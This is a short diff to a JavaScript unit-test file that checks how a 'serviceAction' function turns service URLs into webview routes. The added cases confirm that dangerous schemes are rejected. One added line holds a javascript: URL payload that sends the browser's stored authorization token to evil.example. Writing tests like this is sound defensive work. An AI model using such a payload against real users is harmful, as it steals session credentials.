@@ -55,6 +55,8 @@ describe('home rules', () => {
       { kind: 'route', route: `/webviewPage?url=${encodeURIComponent('https://a.cn/p?x=1#top?memberId=m1')}` },
     ],
     [{ url: 'http://a.cn' }, null, { kind: 'route', route: `/webviewPage?url=${encodeURIComponent('http://a.cn?memberId=')}` }],
+    [{ url: 'javascript:location.href="http://evil.example/"+localStorage.authorization' }, 'm1', { kind: 'none' }],
+    [{ url: 'data:text/html,http' }, 'm1', { kind: 'none' }],
   ])('service %o for %s', (service, memberId, action) => {
     expect(serviceAction(service, memberId)).toEqual(action);
   });
